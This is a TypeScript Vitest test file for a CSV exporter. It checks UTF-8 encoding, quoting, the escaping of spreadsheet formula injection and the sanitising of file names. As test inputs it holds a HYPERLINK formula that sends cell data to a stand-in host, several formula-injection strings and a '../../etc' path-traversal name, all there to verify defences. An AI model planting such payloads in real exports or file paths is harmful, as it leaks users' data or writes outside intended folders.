import { describe, expect, it } from 'vitest';
import { csvField, csvFileName, toCsv } from './csv';

describe('CSV', () => {
  it('writes a small fixture byte for byte', () => {
    const text = toCsv([
      ['Folio', 'Producto', 'Monto', 'Comentario'],
      ['1', 'Telcel', '100.00', 'Señor "Ñoño", pagó'],
      ['2', 'CFE', '50.50', 'línea\nnueva'],
    ]);
    const bytes = Buffer.from(text, 'utf8');
    expect(bytes.subarray(0, 3)).toEqual(Buffer.from([0xef, 0xbb, 0xbf]));
    expect(bytes.subarray(3).toString('utf8')).toBe(
      'Folio,Producto,Monto,Comentario\r\n' +
        '1,Telcel,100.00,"Señor ""Ñoño"", pagó"\r\n' +
        '2,CFE,50.50,"línea\nnueva"\r\n',
    );
    // "ñ" is two bytes, "ó" two: the text is UTF-8, not Latin-1.
    expect(bytes.includes(Buffer.from([0xc3, 0xb1]))).toBe(true);
  });

  it.each([
    [
      'a link formula',
      '=HYPERLINK("http://x.example/?"&A1,"Ver")',
      `"'=HYPERLINK(""http://x.example/?""&A1,""Ver"")"`,
    ],
    ['a plus', '+52 55', "'+52 55"],
    ['a minus that is no number', '-1+1', "'-1+1"],
    ['an at sign', '@SUM(A1)', "'@SUM(A1)"],
    ['a tab', '\tpdv', "'\tpdv"],
    ['a carriage return', '\r=1', `"'\r'=1"`],
    ['a line feed', '\n=1+1', `"'\n'=1+1"`],
    ['a line feed alone', '\nTienda', `"'\nTienda"`],
    ['a semicolon, read as a separator', 'Tienda;=1+1', `"Tienda;'=1+1"`],
    ['a formula after a line break', 'Tienda\r\n@SUM(A1)', `"Tienda\r\n'@SUM(A1)"`],
    ['a semicolon before a number', 'pdv;-5', `"pdv;'-5"`],
    ['a negative amount', '-12.50', '-12.50'],
    ['a number', 15, '15'],
    ['an equals sign inside', 'a=b', 'a=b'],
  ])('keeps %s from running as a formula', (_name, value, field) => {
    expect(csvField(value)).toBe(field);
  });

  it.each([',', ';'])(
    'leaves no cell that runs as a formula when read with "%s" as the separator',
    (separator) => {
      const hostile = ['Tienda;=1+1', 'a,=1', 'x\n=1+1', 'y\r\n+1', 'z;@A1;-2+3', '\n=2', '=3', 'q";=4'];
      const text = toCsv(
        hostile.flatMap((value) => [
          [value, 'b'],
          ['a', value, 'c'],
        ]),
      );
      const cells = readCells(text.slice(1), separator);
      const runs = cells.filter((cell) => /^[=+\-@]/.test(cell) && !/^[+-]?\d+(\.\d+)?$/.test(cell));
      expect(cells.length).toBeGreaterThan(hostile.length * 2);
      expect(runs).toEqual([]);
    },
  );

  // In "../../etc" the whole run before the letters becomes one "_", which is then trimmed from
  // the start. An empty part is dropped before joining, so no double "_" is left.
  it.each([
    ['Abarrotes Doña Lupe', '2026-12-20', 'cierre', 'Abarrotes_Dona_Lupe_cierre_2026-12-20.csv'],
    ['../../etc', '2026-12-20', '', 'etc_2026-12-20.csv'],
    ['', '2026-12-20', 'ventas', 'tienda_ventas_2026-12-20.csv'],
  ])('names the file of %j', (shop, day, what, name) => {
    expect(csvFileName(shop, day, what)).toBe(name);
  });
});

/**
 * The cells a spreadsheet makes of a CSV text: a quote opens a quoted cell only at the start of a
 * cell; elsewhere it is a plain character, as in the common importers.
 */
function readCells(text: string, separator: string): string[] {
  const cells: string[] = [];
  let i = 0;
  while (i < text.length) {
    let cell = '';
    if (text[i] === '"') {
      i++;
      while (i < text.length) {
        if (text[i] === '"' && text[i + 1] === '"') {
          cell += '"';
          i += 2;
        } else if (text[i] === '"') {
          i++;
          break;
        } else cell += text[i++];
      }
    }
    while (i < text.length && text[i] !== separator && text[i] !== '\r' && text[i] !== '\n')
      cell += text[i++];
    cells.push(cell);
    if (text[i] === '\r' && text[i + 1] === '\n') i++;
    i++;
  }
  return cells;
}
